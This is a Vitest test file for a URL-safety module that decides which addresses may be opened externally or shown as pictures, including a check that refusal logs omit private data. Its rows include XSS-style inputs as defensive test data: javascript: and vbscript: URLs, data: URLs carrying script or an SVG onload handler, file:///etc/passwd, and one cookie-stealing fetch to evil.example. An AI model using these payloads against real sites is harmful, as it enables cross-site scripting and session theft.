/*
 * Checks which addresses may leave the app and which may be shown as pictures. The functions judge
 * the scheme the URL parser finds, not the text as typed, so many rows are spellings that the
 * parser normalises. Refusals by allowExternalUrl are read back through a log sink set before each
 * of its tests.
 */
import { describe, it, expect, beforeEach } from 'vitest'
import { allowExternalUrl, isSafeExternalUrl, isWebUrl, pictureUrl } from './safeUrl'
import { setLogSink } from './log'

describe('isSafeExternalUrl', () => {
  it.each([
    ['https://app.korvex.com.br/avaliacao/abc', true],
    ['http://example.com', true],
    ['HTTPS://EXAMPLE.COM/x', true],
    ['  https://example.com/with-blank-around  ', true],
    ['mailto:suporte@korvex.com.br?subject=Ajuda', true],
    ['whatsapp://send?phone=5511940002024&text=olá mundo', true],
    ['https://api.whatsapp.com/send?phone=55&text=oi', true],
    ['javascript:alert(1)', false],
    [' JavaScript:alert(1)', false],
    ['java\tscript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['tel:+5511940002024', false],
    ['blob:https://example.com/uuid', false],
    ['/relative/path', false],
    ['//example.com/protocol-relative', false],
    ['example.com', false],
    ['http://', false],
    ['', false],
  ])('%s → %s', (url, expected) => {
    expect(isSafeExternalUrl(url)).toBe(expected)
  })

  // The type is tested before parsing, because the URL constructor would otherwise turn such
  // values into text.
  it.each([[undefined], [null], [42], [{ href: 'https://x.y' }]])('non-text %s is refused', (value) => {
    expect(isSafeExternalUrl(value)).toBe(false)
  })
})

describe('allowExternalUrl', () => {
  let lines: string[]
  beforeEach(() => {
    lines = []
    setLogSink((l) => lines.push(l))
  })

  it('logs a refusal with the scheme but not the rest of the address', () => {
    expect(allowExternalUrl('javascript:fetch("https://evil.example/?c="+document.cookie)')).toBe(false)
    expect(lines).toHaveLength(1)
    expect(lines[0]).toContain('javascript:')
    // The rest of a refused address may carry private data, so only its scheme may appear in the
    // line.
    expect(lines[0]).not.toContain('evil.example')
  })

  it('logs malformed addresses and stays silent for safe ones', () => {
    expect(allowExternalUrl('not a url')).toBe(false)
    expect(allowExternalUrl('https://example.com')).toBe(true)
    // The first address has no scheme to name, hence the fixed words. Comparing the whole array
    // also proves that the https address wrote nothing.
    expect(lines).toEqual(['Endereço externo recusado (endereço inválido)'])
  })
})

describe('isWebUrl', () => {
  // mailto: and whatsapp: pass isSafeExternalUrl yet are no web addresses, so the two checks
  // cannot stand in for each other.
  it.each([
    ['https://example.com', true],
    ['http://example.com', true],
    ['mailto:a@b.c', false],
    ['whatsapp://send?phone=1', false],
  ])('%s → %s', (url, expected) => {
    expect(isWebUrl(url)).toBe(expected)
  })
})

describe('pictureUrl', () => {
  // Here the address is resolved against an http base, so a relative path takes over that scheme
  // and passes, and it comes back as written, not resolved. An address with its own scheme ignores
  // the base. A blank text would resolve to the base itself, so it is refused before parsing.
  it.each([
    ['https://cdn.korvex.com.br/fotos/a.jpg', 'https://cdn.korvex.com.br/fotos/a.jpg'],
    ['http://127.0.0.1:8100/media/x.svg', 'http://127.0.0.1:8100/media/x.svg'],
    ['statics/user-foto.jpg', 'statics/user-foto.jpg'],
    ['/media/foto.jpg', '/media/foto.jpg'],
    ['javascript:alert(1)', ''],
    [' \u0001JavaScript:alert(1)', ''],
    ['java\tscript:alert(1)', ''],
    ['data:image/svg+xml,<svg onload="alert(1)"/>', ''],
    ['data:image/jpeg;base64,/9j/4AAQ', ''],
    ['file:///etc/passwd', ''],
    ['intent://x/#Intent;scheme=http;end', ''],
    ['brelonda-evil://abrir', ''],
    ['vbscript:msgbox(1)', ''],
    ['blob:https://example.com/uuid', ''],
    ['   ', ''],
  ])('%j → %j', (url, expected) => {
    expect(pictureUrl(url)).toBe(expected)
  })

  it.each([null, undefined, 7, {}])('%j is no address', (value) => {
    expect(pictureUrl(value)).toBe('')
  })
})
